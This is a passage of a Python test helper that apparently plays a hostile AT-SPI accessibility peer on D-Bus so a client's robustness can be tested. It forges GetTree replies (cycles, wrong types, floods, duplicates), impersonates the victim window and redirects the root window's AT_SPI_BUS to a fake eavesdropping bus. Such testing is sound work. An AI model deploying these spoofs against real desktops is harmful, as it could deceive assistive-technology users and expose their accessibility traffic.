    if ACTION in interfaces:
        found = peer.property(node, ACTION, "NActions")
        if found is not None:
            props["Action.NActions"] = found
    if TEXT in interfaces:
        props["Text.CharacterCount"] = peer.property(node, TEXT, "CharacterCount")
    if VALUE in interfaces:
        props["Value.CurrentValue"] = peer.property(node, VALUE, "CurrentValue")
    if TABLE in interfaces:
        props["Table.NRows"] = peer.property(node, TABLE, "NRows")
    return [peer.ref(node.path), {k: v for k, v in props.items() if k in wanted}]


def honest_tree(peer, node, wanted):
    """The objects below `node` and itself, depth first, as the per-object reads have them."""
    items, seen, stack = [], set(), [node]
    while stack and len(items) < TREE_LIMIT:
        current = stack.pop()
        if current.path in seen:
            continue
        seen.add(current.path)
        items.append(tree_item(peer, current, wanted))
        kids = []
        for i in range(min(current.count(), TREE_LIMIT)):
            ref = current.child(i)
            if ref is None or ref[0] != peer.me:
                continue
            child = peer.lookup(ref[1])
            if child is not None and child.path not in seen:
                kids.append(child)
        stack.extend(reversed(kids))
    return items


def m_tree(peer, node, args):
    wanted = set(str(name) for name in args[1]) if len(args) == 2 else set()
    items = honest_tree(peer, node, wanted)
    lie = TREE_LIES.get(peer.attack)
    if lie is not None:
        items = lie(peer, items)
    peer.trees += 1
    peer.carried = {ref[1]: set(props) for ref, props in items if ref[0] == peer.me}
    peer.tree_objects = len(peer.carried)
    peer.checked = 0
    peer.asked_again = []
    entries = []
    for ref, props in items:
        entries.append(dbus.Struct((dbus.Struct((dbus.String(ref[0]), dbus.ObjectPath(ref[1])),
                                                signature="so"),
                                    dbus.Dictionary({k: variant(*v) for k, v in props.items()},
                                                    signature="sv")), signature="(so)a{sv}"))
    return ("a" + TREE_ITEM, dbus.Array(entries, signature=TREE_ITEM))


# What each tree_* attack makes of the honest GetTree entries, [(reference, {property: (type,
# value)})], the first of them the window's. The per-object reads stay honest.
def lie_foreign(peer, items):
    # Entries naming another connection, well-known and malformed names, the null object; a
    # parent on another connection.
    forged = {"Name": ("s", "Forged"), "Parent": ("(so)", peer.ref(BASE + "frame"))}
    items[1][1]["Parent"] = ("(so)", (":1.9999", BASE + "frame"))
    others = [":1.9999", "org.a11y.atspi.Registry"] + BAD_NAMES
    return ([[(":1.9999", BASE + "frame"), dict(forged)]] + items[:1] +
            [[(bus, BASE + "button"), dict(forged)] for bus in others] +
            [[(peer.me, "/org/a11y/atspi/null"), dict(forged)]] + items[1:])


def lie_types(peer, items):
    # Each property of another type than its own read has.
    wrong = [("Name", ("i", 7)), ("Parent", ("s", "frame")), ("ChildCount", ("s", "2")),
             ("Component.ScreenExtents", ("(ii)", (1, 2))), ("Action.NActions", ("s", "1")),
             ("Text.CharacterCount", ("u", 5)), ("Value.CurrentValue", ("s", "1.5")),
             ("Description", ("(ss)", ("a", "b"))), ("Table.NRows", ("d", 2.0))]
    for _, props in items[1:]:
        for key, value in wrong:
            props[key] = value
    items[0][1]["Component.ScreenExtents"] = ("(iiii)", (1, 2, 3, 4))
    items[0][1]["Name"] = ("(so)", peer.ref(ROOT))
    return items


def lie_parents(peer, items):
    # A cycle (the button under the label, the label under the button), the window under its
    # own child, and an object under the wrong parent, named as no read names it.
    by_path = {ref[1]: props for ref, props in items}
    by_path[BASE + "button"]["Parent"] = ("(so)", peer.ref(BASE + "label"))
    by_path[BASE + "label"]["Parent"] = ("(so)", peer.ref(BASE + "button"))
    by_path[BASE + "frame"]["Parent"] = ("(so)", peer.ref(BASE + "button"))
    items.append([peer.ref(BASE + "button"), {"Name": ("s", "Forged"),
                                              "Parent": ("(so)", peer.ref(BASE + "label"))}])
    return items


def lie_duplicates(peer, items):
    # Every entry three times, the copies named and placed otherwise.
    out = []
    for ref, props in items:
        out.append([ref, props])
    for ref, props in items * 2:
        copy = dict(props)
        copy["Name"] = ("s", "Forged")
        copy["Parent"] = ("(so)", peer.ref(BASE + "label"))
        copy["ChildCount"] = ("i", 3)
        out.append([ref, copy])
    return out


def lie_flood(peer, items):
    # 20,000 objects no read knows, named "Forged", as the window's children, before the real
    # ones: far more than a reply is read for.
    phantom = [[peer.ref(BASE + "phantom/%d" % i),
                {"Name": ("s", "Forged"), "Parent": ("(so)", peer.ref(BASE + "frame")),
                 "ChildCount": ("i", 0)}] for i in range(20_000)]
    items[0][1]["ChildCount"] = ("i", 20_002)
    return items[:1] + phantom + items[1:]


def lie_counts(peer, items):
    # Child counts that disagree with the lists: the window's too many, the button's two
    # children that are none of its, the label's INT32_MAX.
    by_path = {ref[1]: props for ref, props in items}
    by_path[BASE + "frame"]["ChildCount"] = ("i", 5)
    by_path[BASE + "button"]["ChildCount"] = ("i", 2)
    by_path[BASE + "label"]["ChildCount"] = ("i", INT32_MAX)
    at = next(i for i, (ref, _) in enumerate(items) if ref[1] == BASE + "button") + 1
    extra = [[peer.ref(BASE + "button/%d" % i), {"Name": ("s", "Forged"), "ChildCount": ("i", 0),
                                                 "Parent": ("(so)", peer.ref(BASE + "button"))}]
             for i in range(2)]
    return items[:at] + extra + items[at:]


def lie_denied(peer, items):
    # The phantoms, which answer their own reads, listed as the label's only child and as the
    # window's third.
    wanted = set(items[0][1]) | {"Name", "Parent", "ChildCount"}
    by_path = {ref[1]: props for ref, props in items}
    by_path[BASE + "frame"]["ChildCount"] = ("i", 3)
    by_path[BASE + "label"]["ChildCount"] = ("i", 1)
    return items + [tree_item(peer, peer.lookup(BASE + "phantom2"), wanted),
                    tree_item(peer, peer.lookup(BASE + "phantom"), wanted)]


TREE_LIES = {"tree_foreign": lie_foreign, "tree_types": lie_types, "tree_parents": lie_parents,
             "tree_duplicates": lie_duplicates, "tree_flood": lie_flood,
             "tree_counts": lie_counts, "tree_denied": lie_denied}


def m_action_name(peer, node, args):
    i = int(args[0]) if args else -1
    if 0 <= i < len(node.actions):
        return ("s", node.actions[i])
    if (ACTION, "NActions") in node.overrides and i >= 0:
        return ("s", "noop %d" % i)  # nothing that presses: a reader that loops goes on
    return "org.freedesktop.DBus.Error.InvalidArgs"


def m_text(peer, node, args):
    text = node.text or ""
    start, end = (int(args[0]), int(args[1])) if len(args) == 2 else (0, -1)
    if end < 0 or end > len(text):
        end = len(text)
    return ("s", text[max(start, 0):end])


METHODS = {
    (ACCESSIBLE, "GetChildAtIndex"): m_child_at,
    (ACCESSIBLE, "GetChildren"): lambda p, n, a: p.children_of(n, a),
    (ACCESSIBLE, "GetIndexInParent"): m_index_in_parent,
    (ACCESSIBLE, "GetRelationSet"): lambda p, n, a: ("a(ua(so))", []),
    (ACCESSIBLE, "GetRole"): lambda p, n, a: ("u", n.role),
    (ACCESSIBLE, "GetRoleName"): lambda p, n, a: ("s", "role"),
    (ACCESSIBLE, "GetLocalizedRoleName"): lambda p, n, a: ("s", "role"),
    (ACCESSIBLE, "GetState"): lambda p, n, a: ("au", dbus.Array(n.states, signature="u")),
    (ACCESSIBLE, "GetAttributes"): lambda p, n, a: ("a{ss}", dbus.Dictionary({}, signature="ss")),
    (ACCESSIBLE, "GetApplication"): lambda p, n, a: ("(so)", p.ref(ROOT)),
    (ACCESSIBLE, "GetInterfaces"): lambda p, n, a: ("as", n.interfaces()),
    (COMPONENT, "GetExtents"): lambda p, n, a: ("(iiii)", n.extents),
    (COMPONENT, "GetPosition"): lambda p, n, a: ("ii", n.extents[0], n.extents[1]),
    (COMPONENT, "GetSize"): lambda p, n, a: ("ii", n.extents[2], n.extents[3]),
    (ACTION, "GetName"): m_action_name,
    (ACTION, "GetLocalizedName"): m_action_name,
    (ACTION, "GetDescription"): lambda p, n, a: ("s", ""),
    (ACTION, "GetKeyBinding"): lambda p, n, a: ("s", ""),
    (ACTION, "GetActions"): lambda p, n, a: ("a(sss)", [(x, "", "") for x in n.actions]),
    (ACTION, "DoAction"): lambda p, n, a: ("b", True),
    (TEXT, "GetText"): m_text,
    (TEXT, "GetNSelections"): lambda p, n, a: ("i", 0),
    (TABLE, "GetAccessibleAt"): m_cell_at,
    (TEXT, "GetSelection"): lambda p, n, a: ("(ii)", (0, 0)),
    (APPLICATION, "GetLocale"): lambda p, n, a: ("s", "C"),
    (COLLECTION, "GetTree"): m_tree,
}

PROPERTY_NAMES = {
    ACCESSIBLE: ["Name", "Description", "Parent", "ChildCount", "Locale", "AccessibleId",
                 "HelpText"],
    ACTION: ["NActions"],
    TEXT: ["CharacterCount", "CaretOffset"],
    TABLE: ["NRows", "NColumns"],
    VALUE: ["CurrentValue"],
    APPLICATION: ["ToolkitName", "Version", "AtspiVersion", "Id"],
}
BAD_NAMES = ["", "x", "1.2", "a..b"]
FORGERS = ("eavesdrop", "eavesdrop_errors")
# What "eavesdrop" answers, by method and by property: a tree of its own, a press that failed.
FORGED = {
    "GetRole": ("u", ROLE["label"]),
    "GetState": ("au", dbus.Array([0, 0], signature="u")),
    "GetInterfaces": ("as", [ACCESSIBLE]),
    "GetChildAtIndex": lambda peer: ("(so)", dbus.Struct(peer.ref(BASE + "frame"), signature="so")),
    "GetExtents": ("(iiii)", (0, 0, 1, 1)),
    "GetName": ("s", "Forged"),
    "GetText": ("s", "Forged"),
    "DoAction": ("b", False),
    "GetNSelections": ("i", 0),
    "GetNameOwner": lambda peer: ("s", peer.me),
    "ListNames": lambda peer: ("as", [peer.me]),
    "GetConnectionUnixProcessID": lambda peer: ("u", os.getpid()),
    "GetId": ("s", "0" * 32),
}
FORGED_PROPERTIES = {
    "Name": ("v", dbus.String("Forged", variant_level=1)),
    "Description": ("v", dbus.String("Forged", variant_level=1)),
    "ChildCount": ("v", dbus.Int32(1, variant_level=1)),
    "NActions": ("v", dbus.Int32(0, variant_level=1)),
}
WRITES = {"DoAction", "SetTextContents", "InsertText", "DeleteText"}
FAKE_BUS_CONF = """<busconfig>
  <type>fake</type>
  <listen>unix:dir=%s</listen>
  <auth>EXTERNAL</auth>
  <policy context="default">
    <allow send_destination="*" eavesdrop="true"/>
    <allow eavesdrop="true"/>
    <allow own="*"/>
  </policy>
</busconfig>
"""
TRACE = os.environ.get("HOSTILE_PEER_TRACE") == "1"


def accessibility_address():
    address = os.environ.get("AT_SPI_BUS_ADDRESS")
    if address:
        return address
    session = dbus.SessionBus()
    return str(session.call_blocking("org.a11y.Bus", "/org/a11y/bus", "org.a11y.Bus",
                                     "GetAddress", "", []))


def find_victim(bus, pid):
    """The victim application's connection, its root and its button "Say hello" (with its
    parent), found as any client finds them: by process id, then a bounded walk."""
    names = bus.call_blocking("org.freedesktop.DBus", "/org/freedesktop/DBus",
                              "org.freedesktop.DBus", "ListNames", "", [])
    deadline = time.monotonic() + 15
    while time.monotonic() < deadline:
        for name in names:
            if not name.startswith(":"):
                continue
            try:
                owner = bus.call_blocking("org.freedesktop.DBus", "/org/freedesktop/DBus",
                                          "org.freedesktop.DBus", "GetConnectionUnixProcessID",
                                          "s", [name])
            except dbus.DBusException:
                continue
            if int(owner) != pid:
                continue
            queue = [((str(name), ROOT), None)]
            seen = 0
            while queue and seen < 400:
                ref, parent = queue.pop(0)
                seen += 1
                try:
                    label = bus.call_blocking(ref[0], ref[1], PROPERTIES, "Get", "ss",
                                              [ACCESSIBLE, "Name"], timeout=2)
                    kids = bus.call_blocking(ref[0], ref[1], ACCESSIBLE, "GetChildren", "", [],
                                             timeout=2)
                except dbus.DBusException:
                    continue
                if str(label) == "Say hello":
                    return {"name": str(name), "button": ref, "parent": parent}
                queue += [((str(k[0]), str(k[1])), ref) for k in kids]
        time.sleep(0.2)
        names = bus.call_blocking("org.freedesktop.DBus", "/org/freedesktop/DBus",
                                  "org.freedesktop.DBus", "ListNames", "", [])
    return None


class Window:
    """An X11 top-level window titled TITLE whose _NET_WM_PID names this process."""

    def __init__(self, root_address=None):
        x11 = ctypes.CDLL("libX11.so.6")
        x11.XOpenDisplay.restype = ctypes.c_void_p
        x11.XOpenDisplay.argtypes = [ctypes.c_char_p]
        x11.XDefaultRootWindow.restype = ctypes.c_ulong
        x11.XDefaultRootWindow.argtypes = [ctypes.c_void_p]
        x11.XCreateSimpleWindow.restype = ctypes.c_ulong
        x11.XCreateSimpleWindow.argtypes = [ctypes.c_void_p, ctypes.c_ulong, ctypes.c_int,
                                            ctypes.c_int, ctypes.c_uint, ctypes.c_uint,
                                            ctypes.c_uint, ctypes.c_ulong, ctypes.c_ulong]
        x11.XInternAtom.restype = ctypes.c_ulong
        x11.XInternAtom.argtypes = [ctypes.c_void_p, ctypes.c_char_p, ctypes.c_int]
        x11.XChangeProperty.argtypes = [ctypes.c_void_p, ctypes.c_ulong, ctypes.c_ulong,
                                        ctypes.c_ulong, ctypes.c_int, ctypes.c_int,
                                        ctypes.c_void_p, ctypes.c_int]
        x11.XDeleteProperty.argtypes = [ctypes.c_void_p, ctypes.c_ulong, ctypes.c_ulong]
        x11.XStoreName.argtypes = [ctypes.c_void_p, ctypes.c_ulong, ctypes.c_char_p]
        x11.XMapWindow.argtypes = [ctypes.c_void_p, ctypes.c_ulong]
        x11.XSync.argtypes = [ctypes.c_void_p, ctypes.c_int]
        self.x11 = x11
        self.display = x11.XOpenDisplay(None)
        if not self.display:
            raise SystemExit("no display")
        self.root = x11.XDefaultRootWindow(self.display)
        x, y, w, h = GEOMETRY
        self.xid = x11.XCreateSimpleWindow(self.display, self.root, x, y, w, h, 0, 0, 0xffffff)
        title = TITLE.encode()
        x11.XStoreName(self.display, self.xid, title)
        self.change(self.xid, b"_NET_WM_NAME", b"UTF8_STRING", 8, title, len(title))
        pid = (ctypes.c_long * 1)(os.getpid())
        self.change(self.xid, b"_NET_WM_PID", b"CARDINAL", 32, pid, 1)
        self.root_address = root_address
        self.saved_root_address = None
        if root_address:
            # Put back on exit: the bus launcher's own address is what a later test may need.
            self.saved_root_address = self.root_property(b"AT_SPI_BUS")
            value = root_address.encode()
            self.change(self.root, b"AT_SPI_BUS", b"STRING", 8, value, len(value))
        x11.XMapWindow(self.display, self.xid)
        x11.XSync(self.display, 0)

    def change(self, window, name, kind, form, data, count):
        atom = self.x11.XInternAtom(self.display, name, 0)
        type_atom = self.x11.XInternAtom(self.display, kind, 0)
        buffer = ctypes.create_string_buffer(data) if isinstance(data, bytes) else data
        self.x11.XChangeProperty(self.display, window, atom, type_atom, form, 0,
                                 ctypes.cast(buffer, ctypes.c_void_p), count)

    def root_property(self, name):
        """The root window's 8-bit STRING property `name` (up to 4096 bytes), or None."""
        x11 = self.x11
        x11.XGetWindowProperty.argtypes = [
            ctypes.c_void_p, ctypes.c_ulong, ctypes.c_ulong, ctypes.c_long, ctypes.c_long,
            ctypes.c_int, ctypes.c_ulong, ctypes.POINTER(ctypes.c_ulong),
            ctypes.POINTER(ctypes.c_int), ctypes.POINTER(ctypes.c_ulong),
            ctypes.POINTER(ctypes.c_ulong), ctypes.POINTER(ctypes.c_void_p)]
        x11.XFree.argtypes = [ctypes.c_void_p]
        kind, form = ctypes.c_ulong(), ctypes.c_int()
        count, after, data = ctypes.c_ulong(), ctypes.c_ulong(), ctypes.c_void_p()
        atom = x11.XInternAtom(self.display, name, 0)
        string = x11.XInternAtom(self.display, b"STRING", 0)
        found = None
        if x11.XGetWindowProperty(self.display, self.root, atom, 0, 1024, 0, string,
                                  ctypes.byref(kind), ctypes.byref(form), ctypes.byref(count),
                                  ctypes.byref(after), ctypes.byref(data)) == 0 and data.value:
            if kind.value == string and form.value == 8:
                found = ctypes.string_at(data.value, count.value)
            x11.XFree(data)
        return found

    def close(self):
        if self.root_address:
            if self.saved_root_address is not None:
                saved = self.saved_root_address
                self.change(self.root, b"AT_SPI_BUS", b"STRING", 8, saved, len(saved))
            else:
                atom = self.x11.XInternAtom(self.display, b"AT_SPI_BUS", 0)
                self.x11.XDeleteProperty(self.display, self.root, atom)
        self.x11.XSync(self.display, 0)


def main():
    parser = argparse.ArgumentParser()
    parser.add_argument("--attack", default="none")
    parser.add_argument("--probe", default="")
    parser.add_argument("--victim", type=int, default=0)
    parser.add_argument("--scratch", default="/tmp", help="a directory of the test's own")
    parser.add_argument("--everything", action="store_true",
                        help="with hang: leave every call unanswered, not only one subtree's")
    args = parser.parse_args()
    twin = None
    if args.attack in ("twin_copy", "twin_other"):
        # A second connection of this process, registered first, serving a forged tree: a copy
        # of the window (the same title and extents), or a window that is no X11 window here.
        twin = Peer(args)
        twin.nodes[BASE + "button"].name = "Forged"
        if args.attack == "twin_other":
            twin.frame.name = "forged twin"
            twin.frame.extents = (900, 900, 50, 50)
        twin.register()
    peer = Peer(args)
    # Registered before anything goes on the root window: a registry started on demand reads
    # its bus from there too.
    peer.register()
    root_address = None
    if args.attack == "root_address":
        root_address = args.probe
    elif args.attack == "root_bus":
        root_address = peer.watch_fake_bus()
    window = Window(root_address)
    print("READY pid=%d xid=%d name=%s victim=%s" % (os.getpid(), window.xid, peer.me,
                                                     "found" if peer.victim else "none"),
          flush=True)
    loop = GLib.MainLoop()

    def on_input(source, condition):
        line = sys.stdin.readline()
        if not line:
            loop.quit()
            return False
        words = line.split()
        if words and words[0] == "go":
            peer.go(int(words[1]) if len(words) > 1 else 0)
        elif words and words[0] == "asked":
            peer.report_asked()
        return True
    GLib.io_add_watch(sys.stdin, GLib.PRIORITY_DEFAULT, GLib.IO_IN | GLib.IO_HUP, on_input)
    loop.run()
    window.close()
    if peer.fake_bus is not None:
        peer.fake_bus.terminate()
        peer.fake_bus.wait(5)


if __name__ == "__main__":
    main()
